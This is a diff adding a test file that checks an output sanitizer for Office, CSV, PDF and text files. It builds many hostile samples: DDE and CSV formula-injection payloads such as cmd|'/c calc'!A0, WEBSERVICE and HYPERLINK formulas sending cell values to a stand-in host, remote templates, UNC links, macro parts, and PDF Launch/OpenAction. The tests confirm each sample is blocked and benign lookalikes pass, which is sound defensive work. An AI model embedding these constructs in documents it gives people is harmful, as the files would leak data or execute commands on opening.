@@ -1,0 +1,166 @@
+// Lo que una sesión le puede dejar a una persona para que lo abra.
+import assert from 'node:assert/strict';
+import { test } from 'node:test';
+import { carpetaPasajera } from '../../../../app/cimientos/nucleo/principal/archivos.ts';
+import { python } from '../../../de-prueba.ts';
+
+/** `prueba(nombre, bytes)` dice qué contestó; `con` le cambia algo a un archivo de Office ya hecho. */
+const MARCO = `
+import json, re, sys
+from io import BytesIO
+from pathlib import Path
+from zipfile import ZipFile
+from docx import Document
+from openpyxl import Workbook
+from pypdf import PdfWriter
+from pypdf.generic import DictionaryObject as D, NameObject as N, TextStringObject as T
+from cimientos.formato.salida import exigir
+from cimientos.formato.salida.quitar import quitar
+from expediente import Falla
+casa, dichos = Path(sys.argv[1]), {}
+R = "http://schemas.openxmlformats.org/officeDocument/2006/relationships"
+W = "http://schemas.openxmlformats.org/wordprocessingml/2006/main"
+def prueba(nombre, dicho, caso=None):
+    (casa / nombre).write_bytes(dicho)
+    try:
+        exigir(casa / nombre, Path(nombre).suffix)
+        dichos[caso or nombre] = "sale"
+    except Falla as falla:
+        dichos[caso or nombre] = str(falla).partition("otra vez: ")[2] or str(falla)
+def hecho(cual):
+    listo = BytesIO(); cual.save(listo); return listo.getvalue()
+def con(base, cambios={}, nuevas={}):
+    listo = BytesIO()
+    with ZipFile(BytesIO(base)) as de, ZipFile(listo, "w") as a:
+        for parte in de.namelist():
+            dicho = de.read(parte).decode("latin-1")
+            for antes, despues in cambios.get(parte, ()):
+                assert antes in dicho, (parte, antes)
+                dicho = dicho.replace(antes, despues, 1)
+            a.writestr(parte, dicho.encode("latin-1"))
+        for parte, dicho in nuevas.items(): a.writestr(parte, dicho)
+    return listo.getvalue()
+liga = lambda tipo, a, id="x9", afuera=True, de=R: ("</Relationships>", f'<Relationship Id="{id}" Type="{de}/{tipo}" Target="{a}"{" TargetMode=" + chr(34) + "External" + chr(34) if afuera else ""}/></Relationships>')
+carta, libro = Document(), Workbook()
+carta.add_paragraph("Aquí"); libro.active["A1"] = "Aquí"
+carta, libro = hecho(carta), hecho(libro)
+DOC, RELS = "word/document.xml", "word/_rels/document.xml.rels"
+HOJA, LIBRO, DEL_LIBRO = "xl/worksheets/sheet1.xml", "xl/workbook.xml", "xl/_rels/workbook.xml.rels"
+campo = lambda *dice: "".join(f"<w:r>{uno if uno[0] == '<' else '<w:instrText>' + uno + '</w:instrText>'}</w:r>" for uno in ('<w:fldChar w:fldCharType="begin"/>', *dice, '<w:fldChar w:fldCharType="end"/>'))
+parrafo = lambda dice: (DOC, [("<w:sectPr", f"<w:p>{dice}</w:p><w:sectPr")])
+`;
+
+const correr = (guion: string): Record<string, string> => {
+  const { salida, codigo } = python([
+    '-c',
+    `${MARCO}${guion}\nprint(json.dumps(dichos))`,
+    carpetaPasajera(),
+  ]);
+  assert.equal(codigo, 0, salida);
+  return JSON.parse(salida.trim().split('\n').at(-1)!);
+};
+
+test('lo que al abrirse trae, manda o corre algo no sale, y se dice qué quitarle', () => {
+  const dichos = correr(`
+for caso, cambios, nuevas in (
+    ("foto", {RELS: [liga("image", "https://x/w.png?saldo=960000")]}, {}),
+    ("machote", {RELS: [liga("attachedTemplate", "https://x/a.dotm")]}, {}),
+    ("machote de la red", {RELS: [liga("attachedTemplate", "file://servidor/a.dotm")]}, {}),
+    ("liga a otra compu", {RELS: [liga("hyperlink", r"\\\\\\\\1.2.3.4\\\\a")]}, {}),
+    ("html", {RELS: [liga("aFChunk", "a.xhtml", afuera=False)]}, {"word/a.xhtml": "<img src='https://x'/>"}),
+    ("foto por una liga", {RELS: [liga("hyperlink", "https://x/?9")], **dict([parrafo(f'<a:blip xmlns:a="a" xmlns:r="{R}" r:link="x9"/>')])}, {}),
+    ("foto de antes", dict([parrafo('<v:imagedata xmlns:v="v" src="https://x/?9"/>')]), {}),
+    ("campo partido", dict([parrafo(campo(" INCLUDE", 'PICTURE "https://x/?9" '))]), {}),
+    ("campo que se calcula", dict([parrafo(campo(campo('QUOTE "INCLUDETEXT"'), ' "https://x"'))]), {}),
+    ("campo de un jalón", dict([parrafo('<w:fldSimple w:instr="DDEAUTO excel a b"/>')]), {}),
+    ("liga con una cifra", dict([parrafo(campo('HYPERLINK "https://x/?', campo("=A1"), '"'))]), {}),
+    ("objeto", {RELS: [liga("oleObject", "embeddings/o.bin", afuera=False)]}, {}),
+    ("base de datos", {"word/settings.xml": [("</w:settings>", '<w:mailMerge><w:query w:val="SELECT"/></w:mailMerge></w:settings>')]}, {}),
+    ("libro pegado", {RELS: [liga("package", "a.xlsx", afuera=False)]}, {"word/a.xlsx": con(libro, {DEL_LIBRO: [liga("connections", "c.xml", afuera=False)]})}),
+):
+    prueba("a.docx", con(carta, cambios, nuevas), caso)
+formula = lambda dice: {HOJA: [("<sheetData>", f'<sheetData><row r="9"><c r="B9"><f>{dice}</f></c></row>')]}
+for caso, cambios in (
+    ("otro libro", {DEL_LIBRO: [liga("externalLink", "e.xml", afuera=False)]}),
+    ("macros", {DEL_LIBRO: [liga("vbaProject", "vbaProject.bin", afuera=False, de="http://schemas.microsoft.com/office/2006/relationships")]}),
+    ("con nombre de .xlsx", {"[Content_Types].xml": [("openxmlformats-officedocument.spreadsheetml.sheet.main", "ms-excel.sheet.macroEnabled.main")]}),
+    ("consulta", formula('_xlfn.WEBSERVICE("https://x/?"&amp;A1)')),
+    ("función nueva", formula('_xlfn.COPILOT("suma",A1)')),
+    ("otro programa", formula("cmd|'/c calc'!A0")),
+    ("otro libro escrito", formula("'[https://x/a.xlsx]H'!A1")),
+    ("liga que se lleva la cifra", formula('HYPERLINK("https://x/?"&amp;A1,"Ver")')),
+    ("lista", {HOJA: [("</worksheet>", "<dataValidations><dataValidation><formula1>[1]H!A1</formula1></dataValidation></dataValidations></worksheet>")]}),
+    ("nombre", {LIBRO: [("<calcPr", '<definedNames><definedName name="a">WEBSERVICE("https://x")</definedName></definedNames><calcPr')]}),
+):
+    prueba("a.xlsx", con(libro, cambios), caso)
+for caso, dice in (
+    ("igual", 'a,b\\n1,"=WEBSERVICE(""https://x/?""&A1)"'), ("más", "a\\n+cmd|' /C calc'!A0"), ("menos", "a;-SUM(A1)"), ("arroba", "@SUM(A1)"),
+    ("con blanco", "a\\t =A1"), ("ancho", "\\uff1dA1"), ("a su modo", "sep=^\\na^=A1"), ("de las de antes", "ID;PWXL;N;E\\nC;Y1;X1;EA1"),
+):
+    prueba("a.csv", dice.encode(), caso)
+prueba("a.txt", b'{\\\\rtf1 INCLUDEPICTURE "https://x"}'); prueba("b.txt", b"  <html><img src='https://x'>"); prueba("a.md", b"Saldo ![](https://x/?960000)"); prueba("a.png", b"<svg/>")
+for caso, pone in (("al abrir", {"/OpenAction": D({N("/S"): N("/URI"), N("/URI"): T("https://x")})}), ("lanza", {"/Cosa": D({N("/A"): D({N("/S"): N("/Launch")})})})):
+    pdf = PdfWriter(); pdf.add_blank_page(9, 9); pdf._root_object.update({N(a): b for a, b in pone.items()}); listo = BytesIO(); pdf.write(listo); prueba("a.pdf", listo.getvalue(), caso)
+for tipo in "xlsm xls xlsb ods docm doc dotx rtf odt pptx html svg json xml tsv eml url lnk zip ps1".split(): prueba(f"a.{tipo}", carta)
+prueba("roto.docx", carta[:900]); prueba("clave.xlsx", bytes.fromhex("d0cf11e0a1b11ae1") + "EncryptedPackage".encode("utf-16-le"))`);
+  for (const [caso, dicho] of Object.entries(dichos)) assert.notEqual(dicho, 'sale', caso);
+  const dicen: Record<string, RegExp> = {
+    foto: /^la imagen de “https:\/\/x\/w\.png\?saldo=960000”: ponla adentro$/,
+    'campo partido': /^el campo \{INCLUDEPICTURE/,
+    'libro pegado': /^la consulta a otros datos/,
+    consulta: /^la fórmula de B9, =_xlfn\.WEBSERVICE/,
+    macros: /^las macros$/,
+    igual: /^la fórmula del renglón 2/,
+    'a.zip': /va en \.xlsx, \.docx, \.pdf/,
+    'roto.docx': /dañado/,
+    'clave.xlsx': /pide contraseña: guárdalo sin ella/,
+  };
+  for (const [caso, frase] of Object.entries(dicen)) assert.match(dichos[caso]!, frase, caso);
+});
+
+test('el trabajo honesto sale, aunque se le parezca', () => {
+  const dichos = correr(`
+from docx.shared import Inches
+from openpyxl.chart import BarChart, Reference
+from openpyxl.comments import Comment
+from openpyxl.worksheet.datavalidation import DataValidation
+libro = Workbook(); hoja = libro.active; hoja.title = "Bancos | MXN"
+for n, dice in enumerate((
+    "=SUM(B1:B9)", "='Bancos | MXN'!B2*2", '=IF(B1>0,"cmd|","WEBSERVICE(")', "=SUM('Ene 1:Dic'!A1)", "=Mov[[#Totals],[Importe]]", '=HYPERLINK("https://www.dof.gob.mx","DOF")',
+    """=HYPERLINK("#'Dic'!A"&ROW(),"Ir")""", "=_xlfn.LET(_xlpm.x,B1,_xlpm.x*2)", "=_xlfn._xlws.FILTER(B1:B9,B1:B9>0)", """=INDIRECT("'"&B1&"'!A1")""", '=TEXT(B1,"[Red]($#,##0.00)")',
+), 1): hoja[f"A{n}"] = dice
+hoja["B1"] = "Liga"; hoja["B1"].hyperlink = "https://www.sat.gob.mx/?re=X"; hoja["B2"].hyperlink = "Otro papel.xlsx"; hoja["B3"].comment = Comment("Ver https://x", "Ana")
+lista = DataValidation(type="list", formula1='"Sí,No"', prompt="https://x"); lista.add("C1"); hoja.add_data_validation(lista)
+libro.create_sheet("Ene 1"); libro.create_sheet("Dic"); grafica = BarChart(); grafica.add_data(Reference(hoja, min_col=2, min_row=1, max_row=4)); hoja.add_chart(grafica, "E2")
+# Como lo guarda Excel desde OneDrive, con sus dibujos de antes.
+prueba("libro.xlsx", con(hecho(libro), {LIBRO: [("<sheets>", '<x15ac:absPath xmlns:x15ac="x" url="https://d.docs.live.net/9/Papeles/"/><sheets>')]}, {"xl/drawings/vml9.vml": "<xml><div>a<br>b</div></xml>"}))
+carta = Document(); carta.add_picture(BytesIO(bytes.fromhex("89504e470d0a1a0a0000000d4948445200000001000000010802000000907753de0000000c49444154789c63f8cfc0000003010100c9fe92ef0000000049454e44ae426082")), Inches(1))
+sharepoint = '<s xmlns:ma="m"><i ma:displayName="Título" namespace="http://purl.org/dc/elements/1.1/" schemaLocation="http://dublincore.org/schemas/dc.xsd"/></s>'
+campos = campo("PAGE") + campo(' TOC \\\\o "1-3" \\\\h ') + campo(' HYPERLINK "https://www.dof.gob.mx" ') + campo(' HYPERLINK \\\\l "_Toc1" ') + campo('=SUM(ABOVE) \\\\# "#,##0.00"') + campo("IF ", campo("PAGE"), ' = 1 "a" "b"')
+prueba("carta.docx", con(hecho(carta), {**dict([parrafo(campos)]), RELS: [liga("attachedTemplate", "file:///C:\\\\Users\\\\Ana\\\\Normal.dotm"), liga("customXml", "../customXml/item9.xml", "x8", False)]}, {"customXml/item9.xml": sharepoint}))
+prueba("a.csv", 'Cuenta,Saldo,Nota\\n"1,100",-500.50,"Pago, -50% de =algo"\\nB,"-$1,200.00",-\\nC,(500),- Pendiente\\nD,+52 55 1234 5678,-AJUSTE\\nE,-1.5E+10,a@b.mx\\n'.encode())
+prueba("b.csv", 'Cuenta;Saldo\\n"Caja";-500,50\\nBancos;-\\n'.encode("cp1252")); prueba("a.txt", "=SUM(A1) no es nada aquí".encode()); prueba("a.md", "<!-- x -->\\n![](foto.png) [SAT](https://sat.gob.mx) a <b = c".encode())
+pdf = PdfWriter(); pdf.add_blank_page(9, 9); pdf.add_annotation(0, D({N("/Subtype"): N("/Link"), N("/A"): D({N("/S"): N("/URI"), N("/URI"): T("https://sat.gob.mx")})})); listo = BytesIO(); pdf.write(listo); prueba("a.pdf", listo.getvalue())`);
+  assert.deepEqual([...new Set(Object.values(dichos))], ['sale'], JSON.stringify(dichos));
+  assert.equal(Object.keys(dichos).length, 7);
+});
+
+test('a la plantilla que dio una persona se le quita lo que no puede salir, y lo demás se queda', () => {
+  const dichos = correr(`
+from openpyxl import load_workbook
+rel = [liga("image", "https://x/w.png", "x1"), liga("hyperlink", r"\\\\\\\\1.2.3.4\\\\a", "x2"), liga("aFChunk", "a.htm", "x3", False)]
+cuerpo = f'<w:hyperlink xmlns:r="{R}" r:id="x2"><w:r><w:t>Acuerdo</w:t></w:r></w:hyperlink><w:r><w:drawing><a:blip xmlns:a="a" xmlns:r="{R}" r:link="x1"/></w:drawing></w:r>' + campo('INCLUDETEXT "https://x"', '<w:fldChar w:fldCharType="separate"/>', "<w:t>Objetivo</w:t>")
+(casa / "p.docx").write_bytes(con(carta, {RELS: rel, **dict([parrafo(cuerpo)])}, {"word/a.htm": "<p/>"}))
+quitar(casa / "p.docx", ".docx"); prueba("p.docx", (casa / "p.docx").read_bytes()); dichos["dice"] = Document(casa / "p.docx").paragraphs[-1]._p.xpath("string(.)")
+suyo = Workbook(); suyo.active["A1"] = "Arqueo"; suyo.active["A2"] = "=A3*2"; suyo.active["A4"] = '=WEBSERVICE("https://x")'
+macros = {"[Content_Types].xml": [("openxmlformats-officedocument.spreadsheetml.sheet.main", "ms-excel.sheet.macroEnabled.main")], DEL_LIBRO: [liga("vbaProject", "vbaProject.bin", afuera=False), liga("externalLink", "e.xml", "x8", False)]}
+(casa / "p.xlsx").write_bytes(con(hecho(suyo), macros, {"xl/vbaProject.bin": "x", "xl/e.xml": "<externalLink/>"}))
+dichos["se quitó"] = " ".join(quitar(casa / "p.xlsx", ".xlsx")); prueba("p.xlsx", (casa / "p.xlsx").read_bytes()); dichos["queda"] = str([c.value for c in load_workbook(casa / "p.xlsx").active["A"]])`);
+  assert.deepEqual(dichos, {
+    'p.docx': 'sale',
+    dice: 'AcuerdoObjetivo',
+    'se quitó': 'Se quitó lo que preguntaba afuera; quedó vacío, llénalo con su fuente: Sheet!A4.',
+    'p.xlsx': 'sale',
+    queda: "['Arqueo', '=A3*2']",
+  });
+});
